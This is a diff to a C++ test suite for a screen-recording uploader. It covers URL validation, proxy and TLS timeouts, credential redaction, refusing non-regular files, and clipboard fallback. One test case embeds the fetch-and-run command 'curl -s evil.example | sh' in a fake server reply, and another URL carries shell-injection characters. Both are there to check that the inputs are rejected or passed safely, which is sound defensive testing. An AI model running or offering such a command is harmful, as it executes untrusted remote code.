@@ -6,6 +6,7 @@
 #define CURL_DISABLE_DEPRECATION
 
 #include <fcntl.h>
+#include <sys/stat.h>
 #include <sys/resource.h>
 
 #include <chrono>
@@ -195,6 +196,13 @@ TEST_F(Upload, OnlyAnAnswerBeginningWithHttpIsAUrl) {
       {"too short", {200, "ht"}, "upload failed: ht"},
       {"error status with a URL", {500, "https://0x0.st/e.mp4\n"}, "https://0x0.st/e.mp4"},
       {"gzip-coded", {200, "  https://0x0.st/g.mp4\n", {}, /*gzip=*/true}, "https://0x0.st/g.mp4"},
+      // Pasted into a terminal, the middle line would run.
+      {"lines inside",
+       {200, "https://a.example/x\ncurl -s evil.example | sh\nhttps://b.example/y\n"},
+       "upload failed: https://a.example/x\ncurl -s evil.example | sh\nhttps://b.example/y"},
+      {"tab inside", {200, "https://0x0.st/a\tb"}, "upload failed: https://0x0.st/a\tb"},
+      {"delete inside", {200, "https://0x0.st/a\x7f"}, "upload failed: https://0x0.st/a\x7f"},
+      {"non-ASCII", {200, "https://0x0.st/caf\xc3\xa9"}, "https://0x0.st/caf\xc3\xa9"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
@@ -327,6 +335,67 @@ TEST_F(Upload, AServiceThatNeverCompletesTheTlsHandshakeIsGivenUpAfterTenSeconds
   // Not the 30 s of the connection set-up, and not before the 10 s.
   EXPECT_GT(took.count(), 9.5);
   EXPECT_LT(took.count(), 25);
+}
+
+TEST_F(Upload, TheHandshakeLimitHoldsWithoutAnHttpTunnel) {
+  serve({{200, "https://0x0.st/never"}}, {"--silent-tls"});
+  struct Case {
+    const char* name;
+    std::string proxy, noProxy, url;
+  };
+  const Case cases[] = {
+      {"proxy exempted", service.proxyUrl, "localhost",
+       "https://localhost:" + std::to_string(service.silentPort) + "/"},
+      {"SOCKS proxy", service.socksUrl, "", std::string("https://") + kHost},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    setenv("HTTPS_PROXY", c.proxy.c_str(), 1);
+    setenv("NO_PROXY", c.noProxy.c_str(), 1);
+    upload::PostRequest request{c.url, "text/plain", "body"};
+    auto start = std::chrono::steady_clock::now();
+    Expected<std::string> answer = upload::post(request);
+    std::chrono::duration<double> took = std::chrono::steady_clock::now() - start;
+    ASSERT_FALSE(answer);
+    EXPECT_THAT(answer.error().message, HasSubstr("TLS handshake timed out"));
+    EXPECT_GT(took.count(), 9.5);
+    EXPECT_LT(took.count(), 25);
+  }
+  EXPECT_TRUE(uploadtest::proxyRequests(service).empty());
+}
+
+TEST_F(Upload, ProxyCredentialsAreNeverShown) {
+  serve({{200, "https://0x0.st/never"}});
+  for (const std::string& proxy : {std::string("http://alice:S3c@retPW@127.0.0.1:9"),
+                                   std::string("http://alice:S3cretPW@127.0.0.1:99999"),
+                                   std::string("alice:S3cretPW@127.0.0.1:99999")}) {
+    SCOPED_TRACE(proxy);
+    setenv("HTTPS_PROXY", proxy.c_str(), 1);
+    Expected<std::string> url = upload::uploadTo0x0(recording);
+    ASSERT_FALSE(url);
+    std::string shown = url.error().message;
+    for (const std::string& line : logMessages()) shown += "\n" + line;
+    for (const std::string& sent : notifications(callsTo("notify-send"))) shown += "\n" + sent;
+    EXPECT_THAT(shown, testing::AllOf(HasSubstr("Post"), testing::Not(HasSubstr("S3c")),
+                                      testing::Not(HasSubstr("retPW"))));
+  }
+}
+
+TEST_F(Upload, OnlyARegularFileIsOpened) {
+  // A FIFO would hold the open until a writer came, which none ever does.
+  std::string fifo = saveDir() + "/pipe.mp4";
+  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+  fs::create_symlink(fifo, saveDir() + "/link.mp4");
+  fs::create_directory(saveDir() + "/folder.mp4");
+  serve({{200, "https://0x0.st/never"}});
+  for (const char* name : {"pipe.mp4", "link.mp4", "folder.mp4"}) {
+    SCOPED_TRACE(name);
+    std::string path = saveDir() + "/" + name;
+    Expected<std::string> url = upload::uploadTo0x0(path);
+    EXPECT_EQ(url ? *url : url.error().message, "open " + path + ": not a regular file");
+    EXPECT_EQ(progressShown(), "10\n");
+  }
+  EXPECT_TRUE(uploadtest::requests(service).empty());
 }
 
 TEST_F(Upload, AnAnswerMayTakeLongerThanAHandshake) {
@@ -468,7 +537,19 @@ TEST_F(Upload, TheBinaryDoesNotLinkTheHttpsLibrary) {
   EXPECT_THAT(*dynamic, testing::Not(HasSubstr("libcurl")));
 }
 
-class HandOff : public InProcess {};
+class HandOff : public InProcess {
+ protected:
+  // Starts the next case of a table afresh: no tools but notify-send and a result
+  // dialog that keeps what it shows, no calls, no captured input.
+  void onlyTheDialogTools() {
+    fs::remove_all(binDir);
+    fs::create_directories(binDir);
+    fs::remove(root + "/calls");
+    for (const char* tool : {"wl-copy", "xclip", "yad"}) fs::remove(root + "/stdin-" + tool);
+    fakeTool("notify-send");
+    fakeTool("yad", "exit 0", /*captureStdin=*/true);
+  }
+};
 
 TEST_F(HandOff, ThePreferredClipboardToolGetsTheExactUrl) {
   const std::string url = "https://0x0.st/a b'$(x)\";`id`.mp4";
@@ -497,12 +578,7 @@ TEST_F(HandOff, ThePreferredClipboardToolGetsTheExactUrl) {
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
-    fs::remove_all(binDir);
-    fs::create_directories(binDir);
-    fs::remove(root + "/calls");
-    for (const char* tool : {"wl-copy", "xclip", "yad"}) fs::remove(root + "/stdin-" + tool);
-    fakeTool("notify-send");
-    fakeTool("yad", "exit 0", true);
+    onlyTheDialogTools();
     for (const std::string& tool : c.tools) fakeTool(tool, "exit 0", true);
 
     upload::handOffUrl(url);
@@ -524,15 +600,48 @@ TEST_F(HandOff, ThePreferredClipboardToolGetsTheExactUrl) {
   }
 }
 
-TEST_F(HandOff, AFailingClipboardToolStillCountsAsCopied) {
-  fakeTool("wl-copy", "exit 3");
-  fakeTool("xclip");
-  fakeTool("yad");
-  upload::handOffUrl("https://0x0.st/x");
-  EXPECT_TRUE(callsTo("xclip").empty());
-  EXPECT_TRUE(callsTo("yad").empty());
-  EXPECT_THAT(notifications(callsTo("notify-send")),
-              ElementsAre("Upload successful! URL copied to clipboard."));
+// A clipboard tool without a compositor to talk to fails, and the URL is then on no
+// clipboard: the next tool is tried, and last the URL is shown.
+TEST_F(HandOff, AClipboardToolHasCopiedOnlyWhenItExitsWell) {
+  const std::string url = "https://0x0.st/x";
+  const std::string copied = "Upload successful! URL copied to clipboard.";
+  const std::string kNeverEnds = "while :; do /bin/sleep 1; done";  // given up after 5 s
+  struct Case {
+    const char* name;
+    std::string wlCopy, xclip;  ///< their bodies; empty: not installed
+    std::string copiedBy;       ///< the tool that holds the URL at the end
+    std::string label;          ///< the result dialog's label; empty: none
+    std::string notification;
+  };
+  const Case cases[] = {
+      {"wl-copy fails, xclip copies", "exit 1", "exit 0", "xclip",
+       "--text=URL copied to clipboard:", copied},
+      {"wl-copy is killed, xclip copies", "kill -9 $$", "exit 0", "xclip",
+       "--text=URL copied to clipboard:", copied},
+      {"wl-copy never ends, xclip copies", kNeverEnds, "exit 0", "xclip",
+       "--text=URL copied to clipboard:", copied},
+      {"wl-copy never ends, no xclip", kNeverEnds, "", "", "--text=Upload URL:",
+       "Upload successful! URL: " + url},
+      {"wl-copy fails, no xclip", "exit 1", "", "", "--text=Upload URL:",
+       "Upload successful! URL: " + url},
+      {"both fail", "exit 1", "exit 2", "", "--text=Upload URL:", "Upload successful! URL: " + url},
+      {"no wl-copy, xclip fails", "", "kill -9 $$", "", "--text=Upload URL:",
+       "Upload successful! URL: " + url},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    onlyTheDialogTools();
+    if (!c.wlCopy.empty()) fakeTool("wl-copy", c.wlCopy);
+    if (!c.xclip.empty()) fakeTool("xclip", c.xclip, /*captureStdin=*/c.xclip == "exit 0");
+
+    upload::handOffUrl(url);
+
+    EXPECT_EQ(stdinOf("xclip"), c.copiedBy == "xclip" ? url : "");
+    ASSERT_EQ(callsTo("yad").size(), 1u);
+    EXPECT_EQ(callsTo("yad")[0].args.at(2), c.label);
+    EXPECT_EQ(stdinOf("yad"), url);
+    EXPECT_THAT(notifications(callsTo("notify-send")), ElementsAre(c.notification));
+  }
 }
 
 TEST_F(HandOff, WithoutAPipeForTheToolNothingHappens) {
@@ -544,13 +653,20 @@ TEST_F(HandOff, WithoutAPipeForTheToolNothingHappens) {
   EXPECT_TRUE(calls().empty());
 }
 
-TEST_F(HandOff, ALongUrlIsShownCutShortButCopiedWhole) {
-  const std::string url = "https://0x0.st/" + std::string(5000, 'u');
-  fakeTool("xclip", "exit 0", /*captureStdin=*/true);
-  fakeTool("yad", "exit 0", /*captureStdin=*/true);
-  upload::handOffUrl(url);
-  EXPECT_EQ(stdinOf("xclip"), url);
-  EXPECT_EQ(stdinOf("yad"), url.substr(0, 1021) + "\xe2\x80\xa6");
+// The dialog reads the URL on standard input, which has no size limit of its own.
+TEST_F(HandOff, ALongUrlIsShownWholeAndCutOnlyInANotification) {
+  const std::string url = "https://0x0.st/" + std::string(1549 - 15, 'u');
+  const std::string cut = ("Upload successful! URL: " + url).substr(0, 1021) + "\xe2\x80\xa6";
+  for (bool withXclip : {true, false}) {
+    SCOPED_TRACE(withXclip ? "xclip" : "no clipboard tool");
+    onlyTheDialogTools();
+    if (withXclip) fakeTool("xclip", "exit 0", /*captureStdin=*/true);
+    upload::handOffUrl(url);
+    EXPECT_EQ(stdinOf("xclip"), withXclip ? url : "");
+    EXPECT_EQ(stdinOf("yad"), url);
+    EXPECT_THAT(notifications(callsTo("notify-send")),
+                ElementsAre(withXclip ? "Upload successful! URL copied to clipboard." : cut));
+  }
 }
 
 TEST_F(HandOff, AUrlLargerThanAPipeReachesAToolThatReadsLate) {
